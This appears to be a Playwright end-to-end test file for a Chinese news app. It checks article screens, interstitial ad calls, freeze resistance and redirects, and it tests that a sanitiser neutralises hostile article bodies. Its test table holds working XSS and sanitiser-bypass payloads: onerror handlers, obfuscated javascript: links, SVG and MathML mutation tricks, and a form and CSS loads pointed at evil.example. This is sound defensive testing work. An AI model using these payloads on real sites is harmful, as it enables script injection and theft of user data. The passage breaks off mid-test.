/*
 * Opens articles in a real browser and checks what the reader sees, what is asked of the content
 * server and which ads are loaded. In the running app an article is reached from the home list, a
 * launch link or the guide tab; its text comes from the sample server, where getArticle supplies
 * the expected values, or from a route that answers the detail request instead. A separate group
 * puts single bodies into a harness page between blocks of app content and looks for scripts that
 * ran, requests that left and boxes that got out. Routes, listeners and the seed are set up before
 * the page loads. The ad switch lives on the server, outlasts a page and is put back after each
 * test that may change it.
 */
import type { Page } from '@playwright/test'
import { loadEnv } from 'vite'
import { fileURLToPath } from 'node:url'
import { e2eEnv } from './support/env'
import { startSafeHtmlHarness, type SafeHtmlHarness } from './support/safeHtmlHarness'
import { freezeTable, slippingBodies } from './support/heavyBodies'
import {
  test,
  expect,
  seed,
  journal,
  returningUser,
  serverRequests,
  serverUrl,
  arrive,
  appUrl,
} from './support/app'
import {
  getArticle,
  HOSTILE_ARTICLE_ID,
  HOSTILE_MARKER_TEXT,
  PICTURES_ARTICLE_ID,
} from '../server/src/content'
import { buildHostile } from '../server/src/content/hostile'

/**
 * These are the expected ad code ids: an article opened from the home list loads its interstitial
 * with the first, the message page of a launch link with the second.
 */
const HOME_SLOT = '946001001'
const PUSH_SLOT = '946001003'

/**
 * Locators are looked up anew at each use, so the same helper serves while a screen is open and
 * after it has been removed.
 */
const interstitial = (page: Page) => page.getByRole('dialog', { name: '插屏广告' })
const articleScreen = (page: Page) => page.locator('[data-page="article"]')

/** The detail ids the sample server was asked for, in order. */
async function detailIds(): Promise<number[]> {
  // What follows the prefix is taken as the number, so "/portal/index/getdetail?id=12" gives 12.
  // This relies on id being the sole parameter; with another one behind it the result would be
  // NaN.
  return (await serverRequests())
    .filter((u) => u.startsWith('/portal/index/getdetail?id='))
    .map((u) => Number(u.slice('/portal/index/getdetail?id='.length)))
}

/** The visible text of the first paragraph of a server body. */
const firstParagraph = (html: string) => /<p>(.*?)<\/p>/s.exec(html)?.[1]?.replace(/<[^>]+>/g, '')

/**
 * The text is stored on the server, not in the page, so it holds for later pages too: '1' turns
 * the switch on and '0' turns it off.
 */
async function setAdSwitch(text: string): Promise<void> {
  await fetch(`${serverUrl}/__ad`, { method: 'PUT', body: text })
}

test.describe('the article screen', () => {
  // The hook also runs after a failed test, so a switch left on cannot reach the next one.
  test.afterEach(() => setAdSwitch('0'))

  test('opens from the home list with its title and body, shows the interstitial, and goes back', async ({
    page,
    pageErrors,
    foreignRequests,
    consoleLines,
  }) => {
    const workers: string[] = []
    // Attached before the page loads, so a worker is noted no matter how early it starts.
    page.on('worker', (w) => workers.push(w.url()))
    await seed(page, returningUser())
    await page.goto('/')
    const item = page.locator('.news-list__item').first()
    // The title is read before the tap, while the list is still on show, and compared with the
    // heading of the screen that opens.
    const listTitle = (await item.locator('.news-text__title').textContent()) ?? ''
    await item.click()

    const screen = articleScreen(page)
    await expect(screen.locator('header h1')).toHaveText(listTitle)
    // The article page's code may still be arriving when the screen is up.
    await expect.poll(async () => (await detailIds()).length).toBeGreaterThan(0)
    const [id] = await detailIds()
    // The expected article is looked up by the id the app really asked for, so the test does not
    // depend on which article heads the list.
    const expected = getArticle(id!, serverUrl)!
    await expect(screen.getByRole('article').locator('h2').first()).toHaveText(expected.post_title)
    await expect(screen.getByText(firstParagraph(expected.post_content)!)).toBeVisible()
    await expect(screen.getByRole('button', { name: '咨询老师' })).toBeVisible()
    // The body was bounded by the app's own worker script, which the policy allows.
    expect(workers).toEqual([expect.stringMatching(/\/assets\/boundBody\.worker-[\w-]+\.js$/)])
    // The pattern above checks just the end of the address; the origin shows that the script comes
    // from the app itself.
    expect(new URL(workers[0]!).origin).toBe(appUrl)

    // About a second later the interstitial comes over the article.
    await expect(interstitial(page)).toBeVisible()
    // The journal holds other calls as well, so it is narrowed to the interstitial ones. Comparing
    // the whole list then proves the order, load before show, and that each happened once.
    const ads = (await journal(page)).filter((e) => e.operation.endsWith('Interstitial'))
    expect(ads).toEqual([
      {
        service: 'ads',
        operation: 'loadInterstitial',
        args: {
          androidCodeId: HOME_SLOT,
          iosCodeId: HOME_SLOT,
          supportDeepLink: true,
          orientation: 1,
        },
      },
      { service: 'ads', operation: 'showInterstitial', args: {} },
    ])
    await interstitial(page).getByRole('button', { name: '关闭' }).click()
    await expect(interstitial(page)).toBeHidden()
    await page.screenshot({ path: 'docs/screenshots/article.png', animations: 'disabled' })

    await screen.getByRole('button', { name: '咨询老师' }).click()
    // The call may reach the journal a moment after the tap, so the journal is read repeatedly
    // until the chat shows up.
    await expect
      .poll(async () =>
        (await journal(page)).filter((e) => e.operation === 'openCustomerServiceChat'),
      )
      .toHaveLength(1)

    // The first interstitial of a run never listens to the SDK's events.
    expect(consoleLines.filter((l) => l.startsWith('新模板渲染插屏广告'))).toEqual([])
    // The switch is asked for during this first run all the same. Its answer takes effect with a
    // later interstitial, as the test with the switch on shows.
    expect(await serverRequests()).toContain('/ad.txt')

    await page.getByRole('button', { name: '返回' }).click()
    // A count of zero means that the screen has left the document and is not merely hidden.
    await expect(screen).toHaveCount(0)
    await expect(item).toBeVisible()
    expect(pageErrors).toEqual([])
    expect(foreignRequests).toEqual([])
  })

  test('a tap after a moment at the list opens the screen built ahead, as any other', async ({
    page,
    pageErrors,
  }) => {
    await seed(page, returningUser())
    await page.goto('/')
    const items = page.locator('.news-list__item')
    await expect(items.first()).toBeVisible()
    // This is the screen prepared before a tap. It has to cause no detail request, no ad load and
    // no visible control until an article is chosen.
    const built = page.locator('.stack-page--ahead')
    const interstitialLoads = async () =>
      (await journal(page)).filter((e) => e.operation === 'loadInterstitial')

    // The second round shows that a new screen is built after going back, and that it works with a
    // different item of the list.
    for (const n of [0, 2]) {
      // Built once the list has been up a moment; it has asked for nothing and shows nothing.
      await expect(built).toHaveCount(1, { timeout: 10_000 })
      // The number of requests before the tap is kept, so that exactly one more can be expected
      // after it. A request made while building ahead would show up in the second round or in the
      // final count.
      const asked = await detailIds()
      expect(await interstitialLoads()).toHaveLength(n === 0 ? 0 : 1)
      await expect(page.getByRole('button', { name: '咨询老师' })).toHaveCount(0)

      const title = (await items.nth(n).locator('.news-text__title').textContent()) ?? ''
      await items.nth(n).click()
      const screen = articleScreen(page)
      await expect(screen.locator('header h1')).toHaveText(title)
      await expect.poll(detailIds).toHaveLength(asked.length + 1)
      // The newest id belongs to the article just opened; the earlier ones are from previous
      // rounds.
      const id = (await detailIds()).at(-1)!
      const expected = getArticle(id, serverUrl)!
      await expect(screen.locator('.article__title')).toHaveText(expected.post_title)
      await expect(screen.getByText(firstParagraph(expected.post_content)!)).toBeVisible()
      await expect(screen.getByRole('button', { name: '咨询老师' })).toBeVisible()
      await expect(items.first()).toBeHidden()
      // The click waits for the ad to appear, so its load is already in the journal when the loads
      // are compared next.
      await interstitial(page).getByRole('button', { name: '关闭' }).click()
      // The loads add up over the rounds: one after the first article, two after the second, each
      // with the slot for the home list.
      expect((await interstitialLoads()).map((e) => e.args)).toEqual(
        Array(n === 0 ? 1 : 2).fill(expect.objectContaining({ androidCodeId: HOME_SLOT })),
      )
      await page.getByRole('button', { name: '返回' }).click()
      await expect(screen).toHaveCount(0)
    }
    // One request per opened article, and no other.
    expect(new Set(await detailIds()).size).toBe(2)
    expect(pageErrors).toEqual([])
  })

  test('prints the interstitial events once the ad switch is on', async ({
    page,
    consoleLines,
  }) => {
    // Set before the app starts, so the request for the switch during the first article already
    // gets '1'.
    await setAdSwitch('1')
    await seed(page, returningUser())
    await page.goto('/')
    const items = page.locator('.news-list__item .news-text__title')
    // Two articles are opened and closed, yet one printed line is expected. The first interstitial
    // goes without a listener, and the second prints its closing.
    for (const n of [0, 1]) {
      await items.nth(n).click()
      await interstitial(page).getByRole('button', { name: '关闭' }).click()
      await page.getByRole('button', { name: '返回' }).click()
      await expect(articleScreen(page)).toHaveCount(0)
    }
    // Only the second run found the switch on; its listener heard its own close.
    expect(consoleLines.filter((l) => l.startsWith('新模板渲染插屏广告'))).toEqual([
      '新模板渲染插屏广告关闭',
    ])
  })
})

test('a hostile body from the server changes nothing outside the article', async ({
  page,
  pageErrors,
  foreignRequests,
}) => {
  await seed(page, returningUser())
  // The launch parameters open the message page at once, without going through the list.
  await page.goto(`/?type=works&pushid=${HOSTILE_ARTICLE_ID}`)
  const screen = page.locator('[data-page="message"]')
  await expect(screen.locator('header h1')).toHaveText('消息详情')
  await expect(screen.getByText(HOSTILE_MARKER_TEXT)).toBeVisible()
  expect(await detailIds()).toEqual([HOSTILE_ARTICLE_ID])
  // The address is kept before the links are tapped; an equal address afterwards shows that none
  // of them led the page away.
  const address = page.url()

  // Tap every link of the body, and let late payloads (image errors, refresh timers) run.
  for (const link of await screen.locator('.safe-html a').all()) await link.click()
  await page.waitForTimeout(500)

  // The payloads announce themselves by setting this global, so undefined means that no script of
  // the body has run.
  expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned)).toBeUndefined()
  expect(page.url()).toBe(address)
  // The page's main frame counts as one, so a second would be a frame that the body brought in.
  expect(page.frames()).toHaveLength(1)
  // The app bar and "咨询老师" are still what a tap on them reaches: nothing lies over them.
  for (const control of [
    page.getByRole('button', { name: '返回' }),
    screen.getByRole('button', { name: '咨询老师' }),
  ]) {
    const box = (await control.boundingBox())!
    // The hit test asks the browser what lies at the centre of the control. An icon or text inside
    // the button counts through closest, whereas a covering element leads to another text or to
    // null.
    const hit = await page.evaluate(
      ([x, y]) => document.elementFromPoint(x!, y!)?.closest('button')?.textContent ?? null,
      [box.x + box.width / 2, box.y + box.height / 2],
    )
    expect(hit).toBe(await control.textContent())
  }
  // A style sheet in the body could hide the whole page, which the checks on single elements would
  // not name as the cause.
  expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
  await expect(
    screen.locator(
      '.safe-html :is(script, style, iframe, form, input, svg, math, base, meta, object)',
    ),
  ).toHaveCount(0)
  await page.screenshot({ path: 'docs/screenshots/article-hostile.png', animations: 'disabled' })

  // The push page waits five seconds before its interstitial.
  await expect(interstitial(page)).toBeVisible({ timeout: 8000 })
  const loads = (await journal(page)).filter((e) => e.operation === 'loadInterstitial')
  // The slot for launch links is expected here, once, and not the one for the home list.
  expect(loads.map((e) => e.args.androidCodeId)).toEqual([PUSH_SLOT])
  expect(pageErrors).toEqual([])
  expect(foreignRequests).toEqual([])
})

test('bodies the parser once froze on open without freezing the page', async ({
  page,
  pageErrors,
}) => {
  test.setTimeout(240_000)
  // The index in this table runs through the whole test: body 3 is opened as id 903, and the route
  // subtracts 900 to find it again.
  const bodies = freezeTable()
  await page.route(
    (url) => url.origin === serverUrl && url.pathname === '/portal/index/getdetail',
    (route) => {
      const n = Number(new URL(route.request().url()).searchParams.get('id')) - 900
      return route.fulfill({
        contentType: 'application/json; charset=utf-8',
        body: JSON.stringify({
          code: 1,
          msg: 'ok',
          data: { post_title: `压力测试文章${n}`, post_content: bodies[n]!.html },
        }),
      })
    },
  )
  // The ads are made to fail so that no interstitial dialog comes up over the back button, whose
  // response is being timed.
  await seed(page, returningUser({ sim: { interstitial: 'fail' } }))
  await page.goto('/')
  await expect(page.locator('.news-list__item').first()).toBeVisible()
  const screen = page.locator('[data-page="message"]')
  // The bodies that leave the largest trees drawn are also gone back from once drawn.
  const largest = new Set([bodies.at(-1)!.name, slippingBodies[0]!.name])
  for (const [n, body] of bodies.entries()) {
    for (const wait of largest.has(body.name) ? [false, true] : [false]) {
      // The link arrives in the running app and the page is not loaded again between bodies, so
      // work left over from one body would slow down the next.
      await arrive(page, `zeri://open?type=works&pushid=${900 + n}`)
      // The title has to show while the body may still be in preparation. The body's name goes
      // along as the message, so a failure says which one it was.
      await expect(screen.getByText(`压力测试文章${n}`), body.name).toBeVisible()
      // Going back while the body is still being bounded, and once it is drawn.
      if (wait)
        await expect(screen.locator('.safe-html'), body.name).toHaveAttribute(
          'aria-busy',
          'false',
          // A 2 MB body takes a while to lay out on a busy machine; 返回 is what is timed.
          { timeout: 60_000 },
        )
      // The page still answers a tap at once.
      await page.getByRole('button', { name: '返回' }).click({ timeout: 1000 })
      // The screen must be gone within a second, which also covers the time needed to remove a
      // very large tree.
      await expect(screen, body.name).toHaveCount(0, { timeout: 1000 })
    }
  }
  expect(pageErrors).toEqual([])
})

test('a guide body that once froze the app leaves the tabs answering', async ({ page }) => {
  const [heavy] = slippingBodies
  // The id is ignored here, so whichever article the guide tab asks for is answered with the heavy
  // body.
  await page.route(
    (url) => url.origin === serverUrl && url.pathname === '/portal/index/getdetail',
    (route) =>
      route.fulfill({
        contentType: 'application/json; charset=utf-8',
        body: JSON.stringify({
          code: 1,
          msg: 'ok',
          data: { post_title: '压力测试指南', post_content: heavy!.html },
        }),
      }),
  )
  await seed(page, returningUser({ sim: { interstitial: 'fail' } }))
  await page.goto('/')
  await expect(page.locator('.news-list__item').first()).toBeVisible()
  await page.getByRole('button', { name: '办事指南' }).click()
  await expect(page.getByRole('heading', { name: '压力测试指南' })).toBeVisible()
  // The click needs answers from the page before it can go ahead, so a blocked main thread would
  // use up the second and fail the test.
  await page.getByRole('button', { name: '首页', exact: true }).click({ timeout: 1000 })
  await expect(page.locator('.news-list__item').first()).toBeVisible({ timeout: 1000 })
})

/** The content server the harness below is built for, read as the build reads it. */
const harnessContentBase = loadEnv(
  'production',
  fileURLToPath(new URL('..', import.meta.url)),
).VITE_CONTENT_BASE_URL!

// The real SafeHtml (worker, sanitiser, drawing and containment CSS) built on its own and
// run in a page of its own, so each hostile body meets real Chromium without the rest of the
// app around it.
test.describe('the article body in Chromium', () => {
  // This harness belongs to the group: its hooks start it before the first test and close it after
  // the last. Its name differs from those used elsewhere, and includes the port.
  let harness: SafeHtmlHarness

  test.beforeAll(async () => {
    harness = await startSafeHtmlHarness(`article-body-${e2eEnv.appPort}`)
  })
  test.afterAll(() => harness.close())

  /** A page with app content above and below an article box; every request is refused and noted. */
  async function mount(page: Page, html: string, raw = false): Promise<string[]> {
    const requested: string[] = []
    // Addresses outside the harness are noted and then aborted. An aborted picture also raises its
    // error event, so an error handler that survived would get its chance to run.
    await page.route('**/*', (route) => {
      const url = route.request().url()
      if (url.startsWith(harness.url)) return route.continue()
      requested.push(url)
      return route.abort()
    })
    await page.goto(harness.url)
    await page.evaluate(() => {
      const box = document.getElementById('article')!
      // Builds one block of stand-alone app content. The ids are what the later hit tests look the
      // blocks up by.
      const el = (tag: string, id: string, style: string, text = '') => {
        const e = document.createElement(tag)
        e.id = id
        e.setAttribute('style', style)
        e.textContent = text
        return e
      }
      // Like the article's own scrolling list: the title shares the scroller with the body.
      const scroller = el('div', 'box', 'height:500px;overflow-y:auto')
      // The blocks are 120, 500 and 120 px high, which has to fit the viewport: the hit test finds
      // nothing at a point outside it.
      box.replaceWith(
        el('div', 'above', 'height:120px;background:#0a0', '应用'),
        scroller,
        el('div', 'below', 'height:120px;background:#00a', '应用'),
      )
      // The article box was taken out of the page by the replacement and goes back in here. It is
      // the same element with the same id, so rendering still finds it.
      scroller.append(el('h2', 'title', 'margin:0;height:80px', '标题'), box)
    })
    await page.evaluate(
      async ([body, unsafe]) => {
        const w = window as unknown as {
          renderArticleBody(html: string): void
          articleBodyDrawn(): Promise<void>
        }
        // The raw path skips SafeHtml and writes the markup as it is. It exists to show that the
        // checks notice a payload. Script tags inserted this way do not run, but error handlers
        // do.
        if (unsafe) document.getElementById('article')!.innerHTML = body!
        else {
          w.renderArticleBody(body!)
          await w.articleBodyDrawn()
        }
      },
      ['<p>正文还在</p>' + html, raw] as const,
    )
    // The leading paragraph is the sign that something was drawn. Without it an article that
    // stayed empty would pass the checks for hostile content.
    await expect(page.locator('#article')).toContainText('正文还在')
    // Links are tapped and fields focused, as a reader might.
    for (const el of await page
      .locator('#article :is(a, area, [tabindex], input, button, details)')
      .all())
      await el.click({ force: true, timeout: 1000 }).catch(() => undefined)
    // Gives handlers, refresh timers and late requests time to act before the result is read.
    await page.waitForTimeout(300)
    return requested
  }

  const pwned = (page: Page) => page.evaluate(() => (window as { __pwned?: unknown }).__pwned)

  /** Whether a tap anywhere on the app content around the body, title included, reaches it. */
  async function appStillOnTop(page: Page): Promise<boolean> {
    return page.evaluate(() => {
      // The title shares the scroller with the body and the other two blocks lie outside it, so
      // covering is noticed on both sides of the scrolling box.
      const regions = ['above', 'title', 'below'].map((id) => document.getElementById(id)!)
      return regions.every((region) => {
        const r = region.getBoundingClientRect()
        // Points are tested on a grid, 40 px apart across and 20 px down, starting 2 px inside. In
        // a block 120 px high this gives six rows, from 2 to 102. The blocks hold plain text, so
        // the topmost element must be the block itself.
        for (let x = r.left + 2; x < r.right; x += 40)
          for (let y = r.top + 2; y < r.bottom; y += 20)
            if (document.elementFromPoint(x, y) !== region) return false
        return true
      })
    })
  }

  /** Elements of the body whose box reaches outside the article's box. */
  async function escapees(page: Page): Promise<string[]> {
    return page.evaluate(() => {
      const body = document.querySelector('#article .safe-html')!
      const b = body.getBoundingClientRect()
      // Wide content may be reached by scrolling the body sideways, so the right limit follows its
      // scroll width. With a left edge at 0, a width of 400 and a scroll width of 600, a box may
      // extend to 600.
      const right = b.left + Math.max(b.width, body.scrollWidth)
      return Array.from(body.querySelectorAll('*'))
        .filter((el) => {
          const r = el.getBoundingClientRect()
          // Elements without any size are passed over, wherever they are placed. The half pixel
          // allowed below takes up fractional layout positions.
          if (r.width === 0 && r.height === 0) return false
          return (
            r.left < b.left - 0.5 ||
            r.top < b.top - 0.5 ||
            r.right > right + 0.5 ||
            r.bottom > b.bottom + 0.5
          )
        })
        .map((el) => el.outerHTML.slice(0, 80))
    })
  }

  test('the check itself sees a payload that runs', async ({ page }) => {
    // The same picture stands in the table below, where it must do nothing. Seeing it run here
    // gives the undefined result there its meaning.
    await mount(page, '<img src="x" onerror="window.__pwned=1">', true)
    expect(await pwned(page)).toBe(1)
  })

  // The third entry of a case is the exact list of addresses it may ask for. Where it is left out,
  // the body must cause no request at all.
  const hostile: [name: string, html: string, requests?: string[]][] = [
    ['a script tag', '<script>window.__pwned=1</script>'],
    [
      'an image error handler',
      '<img src="x" onerror="window.__pwned=1">',
      // A relative picture belongs to the content server: it is asked for there, and its
      // failure runs nothing.
      [new URL('x', harnessContentBase + '/').href],
    ],
    [
      'an image error handler with a web address',
      '<img src="https://evil.example/none.png" onerror="window.__pwned=1">',
      // Web images are ordinary rich text: this one is asked for, and its failure runs nothing.
      ['https://evil.example/none.png'],
    ],
    ['a javascript: link', '<a href="javascript:window.__pwned=1">点我</a>'],
    [
      'an escaped mixed-case javascript: link',
      '<a href="JaVaScRiPt&colon;window.__pwned=1">点我</a>',
    ],
    ['a javascript: link hidden by a tab', '<a href="java&#9;script:window.__pwned=1">点我</a>'],
    [
      'a data: link',
      '<a href="data:text/html,&lt;script&gt;parent.__pwned=1&lt;/script&gt;">打开</a>',
    ],
    ['a web link', '<a href="https://evil.example/">外部网站</a>'],
    ['a script inside SVG', '<svg><script>window.__pwned=1</script></svg>'],
    ['SVG onload', '<svg onload="window.__pwned=1"><circle r="4"></circle></svg>'],
    [
      'an SVG animation that sets a link',
      '<svg><a><animate attributeName="href" values="javascript:window.__pwned=1"/><text y="20">点我</text></a></svg>',
    ],
    [
      'a MathML mutation',
      '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img src=1 onerror=window.__pwned=1&gt;">',
    ],
    [
      'a noscript mutation',
      '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">',
    ],
    ['a base tag', '<base href="https://evil.example/"><a href="/steal">链接</a>'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
    [
      'an iframe srcdoc',
      '<iframe srcdoc="&lt;script&gt;parent.__pwned=1&lt;/script&gt;"></iframe>',
    ],
    [
      'a form',
      '<form action="https://evil.example/steal"><input name="idcard" autofocus onfocus="window.__pwned=1"><button>提交</button></form>',
    ],
    ['an object', '<object data="javascript:window.__pwned=1"></object>'],
    ['an embed', '<embed src="javascript:window.__pwned=1">'],
    [
      'details ontoggle',
      '<details open ontoggle="window.__pwned=1"><summary>展开</summary>内容</details>',
    ],
    ['an injected style sheet', '<style>body{display:none} #above{display:none}</style>'],
    ['a stylesheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
    [
      'a background image',
      '<div style="background:url(https://evil.example/track.png);height:20px">背景</div>',
    ],
    ...(
      [
        ['background', 'var(--x, url(https://evil.example/v1.png))'],
        ['list-style', 'var(--x, url(https://evil.example/v2.png)) inside'],
        ['border-image', 'var(--x, url(https://evil.example/v3.png)) 30 round'],
        ['mask', 'var(--x, url(https://evil.example/v4.svg))'],
        ['background-image', 'var(--x, image-set("https://evil.example/v5.png" 1x))'],
        ['background-image', 'image-set("https://evil.example/v6.png" 1x)'],
        ['background-image', 'src("https://evil.example/v7.png")'],
        ['background-image', 'image("https://evil.example/v8.png")'],
        ['background', 'url/**/(https://evil.example/v9.png)'],
        ['background', '\\75 rl(https://evil.example/v10.png)'],
      ] as const
    ).map(([property, value]): [string, string] => [
      `a style that loads through ${property}: ${value}`,
      `<div style="color:red;${property}:${value};height:40px;border:1px solid">样式</div>`,
    ]),
    [
      'an @import in a style',
      '<p style="@import url(https://evil.example/v11.css);color:red">样式</p>',
    ],
    [
      'a fixed-position overlay',
      '<div style="position:fixed;inset:0;z-index:99999;background:red">遮挡</div>',
    ],
    [
      'a sticky banner',
      '<div style="position:sticky;top:0;z-index:99999;background:red;height:2000px">遮挡</div>',
    ],
    [
      'a position from a variable',
      '<div style="--p:fixed;position:var(--p);inset:0;background:red">遮挡</div>',
    ],
    [
      'a popover and its button',
      '<button popovertarget="p">打开</button>' +
        '<div id="p" popover style="width:100vw;height:100vh;background:red">遮挡</div>',
    ],
    [
      'an open dialog',
      '<dialog open style="position:fixed;inset:0;width:100vw;height:100vh;background:red">遮挡</dialog>',
    ],
    [
      'DOM clobbering of a global',
      '<img name="renderArticleBody"><a id="__pwned" href="https://x.example/">x</a>',
    ],
    ['a class of the app', '<div class="van-overlay" style="background:red">遮挡</div>'],
    [
      "the sample server's hostile article",
      buildHostile().post_content,
      [new URL('x', harnessContentBase + '/').href],
    ],
  ]

  for (const [name, html, requests = []] of hostile) {
    test(`renders nothing that runs or escapes: ${name}`, async ({ page }) => {
      // The body has been drawn, its links tapped and the waiting time spent once this returns, so
      // the checks below look at the final state.
      const requested = await mount(page, html)
      expect(await pwned(page)).toBeUndefined()
      // An unchanged address shows that neither a tapped link, a submitted form nor a refresh has
      // moved the page.
      expect(page.url()).toBe(harness.url)
      expect(page.frames()).toHaveLength(1)
      expect(requested).toEqual(requests)
      expect(await page.evaluate(() => getComputedStyle(document.body).display)).toBe('block')
      // The two checks complement each other. This one finds anything lying over the app content,
      // even where no box is out of place; the next finds boxes beyond the article, even where
      // they cover nothing.
      expect(await appStillOnTop(page)).toBe(true)
      expect(await escapees(page)).toEqual([])
    })
  }

  test('ordinary inline styles still show', async ({ page }) => {
    const requested = await mount(
      page,
      '<p id="styled" style="color: rgb(200, 0, 0); font-size: 24px; text-align: center; ' +
        'background: var(--x, url(https://evil.example/s.png))">红字</p>' +
        '<p id="kept" style="color:#0000c8;font-weight:700;text-align:right">蓝字</p>',
    )
    // The background in the same style attribute asks for a picture. No request may follow from
    // it, while the colour, size and alignment beside it have to survive.
    expect(requested).toEqual([])
    const look = (id: string) =>
      page.evaluate((i) => {
        // Paragraphs are picked by position and not by the ids in the markup. Number 1 is the one
        // `mount` puts in front, so the tested ones are 2 and 3.
        const s = getComputedStyle(document.querySelector(`#article p:nth-of-type(${i})`)!)
        return [s.color, s.fontSize, s.textAlign, s.fontWeight]
      }, id)
    // The first paragraph is the harness's own.
    expect(await look('2')).toEqual(['rgb(200, 0, 0)', '24px', 'center', '400'])
    // This paragraph sets no size, so 18px is what the body gives it by default, just as 400 is
    // the default weight in the one above.
    expect(await look('3')).toEqual(['rgb(0, 0, 200)', '18px', 'right', '700'])
  })

  // Offsets cannot all be told apart from ordinary styling; the body's paint containment
  // clips them instead, so the app around it stays drawn and tappable.
  const clipped: [string, string][] = [
    ['a negative margin', '<div style="margin-top:-400px;height:900px;background:red">遮挡</div>'],
    ['a transform', '<div style="transform:translateY(-150px) scale(2);background:red">遮挡</div>'],
    [
      'absolute positioning',
      '<div style="position:absolute;top:-200px;left:0;right:0;height:2000px;background:red">遮挡</div>',
    ],
    [
      'a relative offset',
      '<div style="position:relative;top:-150px;height:300px;background:red">遮挡</div>',
    ],
  ]

  for (const [name, html] of clipped) {
    test(`clips what is offset out of the box: ${name}`, async ({ page }) => {
      await mount(page, html)
      // Boxes are not checked here as they are for the cases above: clipping changes what is
      // painted and tapped, but an element's reported rectangle still extends beyond the article.
      expect(await appStillOnTop(page)).toBe(true)
    })
  }
})

test('pictures with relative addresses are read against the content server and shown', async ({
  page,
  pageErrors,
}) => {
  // The route and the launch link share this id, so the detail request of the message page is the
  // one answered here.
  const id = 990001
  // The width of 160 comes back as naturalWidth once the picture has been decoded, which tells a
  // shown picture from a broken one.
  const picture = (fill: string) =>
    `<svg xmlns="http://www.w3.org/2000/svg" width="160" height="60"><rect width="160" height="60" fill="${fill}"/></svg>`
  const served: string[] = []
  await page.route(`${serverUrl}/portal/index/getdetail?id=${id}`, (route) =>
    route.fulfill({
      contentType: 'application/json; charset=utf-8',
      headers: { 'Access-Control-Allow-Origin': '*' },
      body: JSON.stringify({
        code: 1,
        msg: 'ok',
        data: {
          id,
          post_title: '领取养老金的图解',
          post_content:
            '<p>第一步</p><img src="/upload/portal/step1.svg" alt="第一步">' +
            '<p>第二步</p><img src="//cdn.example.cn/step2.svg" alt="第二步">' +
            '<img src="javascript:window.__pwned=1" alt="脚本">' +
            '<img src="data:image/svg+xml,%3Csvg%3E%3C/svg%3E" alt="内嵌">',
        },
      }),
    }),
  )
  // The first picture has a path of its own and is asked for at the content server. The second
  // names a host without a scheme and is expected over http.
  for (const [pattern, fill] of [
    [`${serverUrl}/upload/**`, '#c62828'],
    ['http://cdn.example.cn/**', '#1565c0'],
  ] as const) {
    await page.route(pattern, (route) => {
      // Noting each address as it is served proves that the pictures were really fetched and not
      // merely given the right attribute.
      served.push(route.request().url())
      return route.fulfill({ contentType: 'image/svg+xml', body: picture(fill) })
    })
  }
  await seed(page, returningUser())
  await page.goto(`/?type=works&pushid=${id}`)
  const body = page.locator('[data-page="message"] .safe-html')
  await expect(body.getByText('第二步')).toBeVisible()

  const images = body.getByRole('img')
  // Of the four pictures in the body two remain; the ones with a javascript: and a data: address
  // are not to appear as images.
  await expect(images).toHaveCount(2)
  const shown = await images.evaluateAll((list) =>
    list.map((img) => [
      img.getAttribute('alt'),
      img.getAttribute('src'),
      (img as HTMLImageElement).naturalWidth,
    ]),
  )
  expect(shown).toEqual([
    ['第一步', `${serverUrl}/upload/portal/step1.svg`, 160],
    ['第二步', 'http://cdn.example.cn/step2.svg', 160],
  ])
  // The two pictures may load in either order, so both lists are sorted. Being compared as whole
  // lists, they also show that each was fetched once.
  expect(served.sort()).toEqual(
    [`${serverUrl}/upload/portal/step1.svg`, 'http://cdn.example.cn/step2.svg'].sort(),
  )
  await page.screenshot({ path: '.e2e/relative-images.png', animations: 'disabled' })
  expect(pageErrors).toEqual([])
})

test('the sample article with relative pictures shows both from the content server', async ({
  page,
  pageErrors,
}) => {
  await seed(page, returningUser())
  await page.goto(`/?type=works&pushid=${PICTURES_ARTICLE_ID}`)
  const images = page.locator('[data-page="message"] .safe-html').getByRole('img')
  await expect(images).toHaveCount(2)
  // An image reports a natural width of 0 until it has loaded, so the pair of address and width is
  // read again until both pictures are there.
  await expect
    .poll(() =>
      images.evaluateAll((list) =>
        list.map((img) => [img.getAttribute('src'), (img as HTMLImageElement).naturalWidth]),
      ),
    )
    .toEqual([
      [`${serverUrl}/upload/portal/retire-steps.svg`, 320],
      [`${serverUrl}/upload/portal/retire-steps-blue.svg`, 320],
    ])
  expect(pageErrors).toEqual([])
})

// The client follows redirects; the policy lets it connect to the app and the content server
// only. A redirect elsewhere is refused by the browser and taken as any failed request.
test.describe('a redirect in answer to an article request', () => {
  // Both redirect tests open this id from a launch link, and a route answers for it, so it need
  // not exist among the sample articles.
  const id = 990_077
  const movedTo = (location: string) => ({
    status: 302,
    headers: { Location: location, 'Access-Control-Allow-Origin': '*' },
  })

  test('within the content server is followed', async ({ page }) => {
    // A real article is taken from the server's own list, so the redirect has a target that exists
    // whatever the sample content is.
    const [article] = (await fetch(`${serverUrl}/portal/index/getList?page=1&category_name=养老`)
      .then((r) => r.json())
      .then((j: { data: { data: Array<{ id: number }> } }) => j.data.data)) as Array<{ id: number }>
    // The route matches the asked id alone. The Location carries another one, so the sample server
    // itself answers the second request.
    await page.route(`${serverUrl}/portal/index/getdetail?id=${id}`, (route) =>
      route.fulfill(movedTo(`${serverUrl}/portal/index/getdetail?id=${article!.id}`)),
    )
    await seed(page, returningUser({ sim: { interstitial: 'fail' } }))
    await page.goto(`/?type=works&pushid=${id}`)
    // The title of the target article on the screen shows that the redirect was followed through
    // to its content.
    const expected = getArticle(article!.id, serverUrl)!
    await expect(page.locator('[data-page="message"] .article__title')).toHaveText(
      expected.post_title,
    )
  })

  test.describe(() => {
    // The option applies to the group it stands in, which is why this test has a group of its own:
    // a refused connection is expected here and nowhere else.
    test.use({ expectedPolicyRefusals: ['connect-src'] })

    test('to another site is refused, shown as a failed load and asked for again', async ({
      page,
    }) => {
      // The route reads this flag on each request, so the same address can first redirect and
      // later answer with an article.
      let moved = true
      await page.route(`${serverUrl}/portal/index/getdetail?id=${id}`, (route) =>
        moved
          ? route.fulfill(movedTo(`http://127.0.0.2:${new URL(serverUrl).port}/elsewhere`))
          : route.fulfill({
              contentType: 'application/json; charset=utf-8',
              headers: { 'Access-Control-Allow-Origin': '*' },
              body: JSON.stringify({
